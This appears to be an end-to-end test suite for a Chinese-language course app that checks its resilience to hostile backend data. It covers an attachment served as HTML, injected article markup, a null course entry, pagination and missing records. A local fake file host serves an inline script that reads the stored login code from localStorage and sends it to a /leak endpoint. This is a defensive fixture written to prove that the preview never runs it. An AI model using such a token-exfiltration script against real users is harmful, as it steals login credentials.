/*
 * Puts the app in front of bad answers and checks that it keeps its footing: a file that is really
 * a web page, a null in a list, an article full of active markup, and records that do not exist.
 * One test also pages through a catalogue to its end. The bad data is planted in the running page,
 * through the demo's data or a replaced request handler, and the screen is then opened by the
 * app's router. A local server plays the foreign file host and records what is fetched from it and
 * what is sent back.
 */
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { signInAs, useBrowser } from './browser'
import { HOSTILE_HTML } from '../src/test/hostile'

type Handler = (info: { request: Request }) => unknown
interface Demo {
  __velunta: { router: { navigateTo: (url: string) => Promise<void>; navigateBack: (delta?: number) => Promise<void> } }
  __demo: {
    db: { courses: { _id: string; curriculum_enclosure?: unknown[] }[]; articles: { _id: string; content: string }[] }
    msw: {
      use: (...handlers: unknown[]) => void
      http: { post: (path: string, resolver: Handler) => unknown }
      HttpResponse: { json: (body: unknown) => unknown }
    }
  }
}

const COURSE = '65a000000000000000000001'
const ARTICLE = '65c000000000000000000012'

/**
 * A file host of another origin that serves every file as an HTML page whose script, if it ever
 * ran under the app's address, would send the stored login code back here.
 */
function hostileFiles() {
  // Filled by the server while the tests read them: `leaks` holds the codes sent back, `served`
  // the paths of the files requested, in order.
  const leaks: string[] = []
  const served: string[] = []
  const server: Server = createServer((req, res) => {
    // `req.url` is just a path, and the base is there so that it can be parsed; its host is not
    // used.
    const url = new URL(req.url ?? '/', 'http://x')
    if (url.pathname === '/leak') {
      // A request without a code still adds an entry, so any call to this path makes the list
      // non-empty.
      leaks.push(url.searchParams.get('code') ?? '')
      res.writeHead(204, { 'access-control-allow-origin': '*' }).end()
      return
    }
    served.push(url.pathname)
    // The port is known once the server listens, so the address is put together per request.
    const origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`
    // The type is HTML whatever the path's extension. The open origin header lets the app read the
    // answer from its own origin.
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'access-control-allow-origin': '*' })
    // The script leaves two traces, a request back to this server and a changed title, so a run is
    // noticed even if one of them fails.
    res.end(`<!doctype html><title>讲义</title><script>
      fetch('${origin}/leak?code=' + encodeURIComponent(localStorage.getItem('v:CODE')), { mode: 'no-cors' })
      document.title = 'ran'
    </script>`)
  })
  return {
    leaks,
    served,
    // Port 0 lets the system pick a free one. The address comes back without a trailing slash, so
    // callers append a path that starts with one.
    start: () => new Promise<string>((done) => server.listen(0, '127.0.0.1', () => done(`http://127.0.0.1:${(server.address() as AddressInfo).port}`))),
    stop: () => new Promise<void>((done) => server.close(() => done())),
  }
}

/**
 * Moves inside the running app without reloading it, so data and handlers changed in the page
 * beforehand stay in effect.
 */
const go = (page: Page, route: string) => page.evaluate((url) => (window as unknown as Demo).__velunta.router.navigateTo(url), route)

describe('a backend that answers badly', () => {
  const browser = useBrowser()
  const files = hostileFiles()
  let host = ''
  beforeAll(async () => {
    // Set before the first test runs, so `host` can be read inside tests but not while the suite
    // is being declared.
    host = await files.start()
  })
  afterAll(() => files.stop())

  it('an attachment served as an HTML page with a script: the preview does not run it, and the login code stays unread', async () => {
    const page = await browser.open()
    await signInAs(page, '13800000001')
    const pages: Page[] = []
    // Collects whatever the preview opens, none or several pages, so that each can be checked
    // afterwards.
    page.context().on('page', (opened) => pages.push(opened))
    await page.evaluate(
      ([id, path]) => {
        const course = (window as unknown as Demo).__demo.db.courses.find((c) => c._id === id)!
        // Changed before the course is opened, so that its answer carries the attachment. The
        // entry claims to be a PDF while the server will send HTML.
        course.curriculum_enclosure = [{ name: '课程讲义', path, suffix: 'pdf' }]
      },
      [COURSE, `${host}/handout.pdf`],
    )
    await go(page, `/pages/course_detail/index?_id=${COURSE}`)
    const detail = page.locator('.page[data-route="pages/course_detail/index"]')
    await detail.locator('.course-detail').waitFor()
    // the screen opens its introduction 100 ms after the course arrives
    await page.waitForTimeout(300)
    await detail.getByRole('button', { name: '附件' }).click()
    await detail.getByText('在线预览').first().click()

    // One fetch of this file, no more. Without this check, the missing leak could simply mean that
    // the file was not requested.
    await expect.poll(() => files.served).toEqual(['/handout.pdf'])
    // That something does not happen cannot be polled for, so a script gets two seconds to show
    // itself.
    await page.waitForTimeout(2000)
    for (const opened of pages) {
      // whatever opened is no page of the app: the document the server sent never ran
      expect(opened.url()).toMatch(/^blob:/)
      const title = await opened.title().catch(() => '')
      expect(title).not.toBe('ran')
    }
    expect(files.leaks).toEqual([])
  })

  it('the catalogue pages to its end by one long scroll step per page, and repeats no course', async () => {
    const page = await browser.open()
    await signInAs(page, '13800000001', '/pages/curriculum/index')
    const catalogue = page.locator('.page[data-route="pages/curriculum/index"]')
    const titles = () => catalogue.locator('[data-list="recommend"] .kx-media-cell__title').allTextContents()
    // Blank titles are left out of the count, so rows without text do not pass for courses.
    await expect.poll(async () => (await titles()).filter(Boolean).length).toBeGreaterThanOrEqual(3)
    await page.locator('.splash').waitFor({ state: 'detached' })
    const footer = catalogue.locator('.kx-load-more__text')
    const box = (await catalogue.locator('.page__body').boundingBox())!
    // Wheel events go to whatever lies under the pointer, so it is placed in the middle of the
    // scrolling body first.
    await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2)

    let steps = 0
    // The limit of six steps ends the loop for a list that does not reach its end; the checks
    // below then fail.
    while (!(await footer.textContent())?.includes('暂无更多记录') && steps < 6) {
      const before = (await titles()).length
      // one long step to the very bottom, as a fling that ends there
      await page.mouse.wheel(0, 20_000)
      steps += 1
      // Either outcome counts as progress: more titles, or the end text when the last answer adds
      // none. A step that brings about neither runs into the poll's timeout.
      await expect
        .poll(async () => (await titles()).length > before || !!(await footer.textContent())?.includes('暂无更多记录'))
        .toBe(true)
    }
    const shown = await titles()
    expect(shown).toHaveLength(8)
    expect(new Set(shown).size).toBe(8)
    // Three or more courses are there at the start and eight at the end, and three long steps must
    // be enough to get there.
    expect(steps).toBeLessThanOrEqual(3)
  })

  it('a discover answer with a null featured course still shows the others', async () => {
    const page = await browser.open()
    await signInAs(page, '13800000001')
    const found = page.locator('.page[data-route="pages/found/index"]')
    const courses = found.locator('[data-section="courses"] .kx-media-cell__title')
    await expect.poll(() => courses.allTextContents()).toEqual(['大学生职业规划公开课', '职场沟通 4 讲', 'Excel 数据分析入门'])

    await page.evaluate(async () => {
      const { msw } = (window as unknown as Demo).__demo
      // The genuine answer is fetched before the handler is replaced, or the request would get the
      // altered one. Swapping its first entry gives [null, second, third] and leaves the rest of
      // the answer as it was.
      const real = await (await fetch('/api/curriculum/boutique', { method: 'POST', body: JSON.stringify({ pageNo: 1, pageSize: 3 }) })).json()
      const list = [null, ...real.data.list.slice(1)]
      msw.use(msw.http.post('*/api/curriculum/boutique', () => msw.HttpResponse.json({ ...real, data: { ...real.data, list } })))
    })
    // the tab loads its sections anew each time it shows
    await go(page, `/pages/course_detail/index?_id=${COURSE}`)
    // Coming back makes the tab show again and so ask anew, this time from the replaced handler.
    await page.evaluate(() => (window as unknown as Demo).__velunta.router.navigateBack(1))
    await expect.poll(() => courses.allTextContents()).toEqual(['职场沟通 4 讲', 'Excel 数据分析入门'])
    // and the sections after the courses are there as well
    await found.locator('[data-section="questions"] .found__replied').waitFor()
    await found.locator('[data-section="featured"] .found__headline').waitFor()
  })

  it('an article body of script, handlers, frames and a full-screen cover: none of it runs or leaves its box', async () => {
    const page = await browser.open()
    const dialogs: string[] = []
    // With a listener in place the browser driver no longer dismisses dialogs itself, so each must
    // be dismissed here or the page would hang on it.
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message())
      void dialog.dismiss()
    })
    await signInAs(page, '13800000001')
    await page.evaluate(
      ([id, hostile]) => {
        const article = (window as unknown as Demo).__demo.db.articles.find((a) => a._id === id)!
        // Appended, so the article keeps its own text and the title check still applies.
        article.content += hostile
      },
      [ARTICLE, HOSTILE_HTML],
    )
    await go(page, `/pages/new_news_detail/index?id=${ARTICLE}&type=fx`)
    const article = page.locator('.page[data-route="pages/new_news_detail/index"]')
    await expect.poll(() => article.locator('.news-detail__title').textContent()).toBe('群面之后收到的一封邮件')
    const body = article.locator('.rich-text')
    expect(await body.locator('script, iframe, form, [onerror]').count()).toBe(0)
    // The link may have lost its address or kept a harmless one; both pass, and a script address
    // does not.
    expect((await body.getByText('点此查看原文').getAttribute('href')) ?? '').not.toMatch(/^javascript:/i)
    const cover = body.getByText('盖住整屏的广告')
    // The computed style counts, wherever the position was set. A fixed element is laid out
    // against the viewport and could cover the whole screen.
    expect(await cover.evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed')
    await body.getByText('点此查看原文').click()
    await page.waitForTimeout(300)
    expect(dialogs).toEqual([])
    expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined()
  })

  // Each row gives the case's name, the phone, the route, the expected reason, the bar's title,
  // and whether the route is opened directly at sign-in.
  it.each([
    // opened from its address, as a shared link opens it: the discover tab stands beneath
    ['the task detail, under the host\'s bar', '13800000001', '/pages/task_detail/index?_id=nope', '任务不存在', '任务详情', true],
    ['the applicant, under its own bar', '13800000003', '/pages/pages_company/my_student/index?_id=nobody&task_id=nope&money=50', '该用户暂无简历', '', false],
  ])('%s: a record that does not exist leaves the bar, its back control and the reason, and back leads home', async (_, phone, route, reason, title, direct) => {
    const page = await browser.open()
    // With `direct` the screen is the one sign-in lands on; otherwise the app starts on its home
    // and the screen is pushed on top. Back must lead to the discover tab both ways.
    await signInAs(page, phone, direct ? route : undefined)
    await page.locator('.splash').waitFor({ state: 'detached' })
    if (!direct) await go(page, route)
    // Drops the slash and the query: '/pages/task_detail/index?_id=nope' becomes
    // 'pages/task_detail/index'.
    const screen = page.locator(`.page[data-route="${route.slice(1).split('?')[0]}"]`)
    const empty = screen.locator('[data-part="empty"]')
    await empty.waitFor({ state: 'visible' })
    expect((await empty.textContent())!.trim()).toBe(reason)
    const ownBar = screen.locator('.kx-navbar')
    // A screen that draws its own bar is left by that bar's left part, any other by the button
    // labelled 返回.
    const back = (await ownBar.count()) ? ownBar.locator('.kx-navbar__left') : screen.getByRole('button', { name: '返回' })
    // The second row has no title to expect, so the check is skipped for it.
    if (title) expect((await screen.locator('.title-bar').textContent())!.trim()).toBe(title)
    // the back control is on top where a finger taps it
    const box = (await back.boundingBox())!
    expect(box.width * box.height).toBeGreaterThan(0)
    // Asks the page what lies at the control's centre. `contains` also accepts a child such as an
    // icon, while anything covering the control gives false.
    const onTop = await back.evaluate((el, [x, y]) => el.contains(document.elementFromPoint(x!, y!)), [box.x + box.width / 2, box.y + box.height / 2])
    expect(onTop).toBe(true)
    await back.click()
    await page.locator('.page[data-route="pages/found/index"]').waitFor({ state: 'visible' })
    // The screen must be removed from the document, not merely hidden behind the discover tab.
    expect(await screen.count()).toBe(0)
  })
})
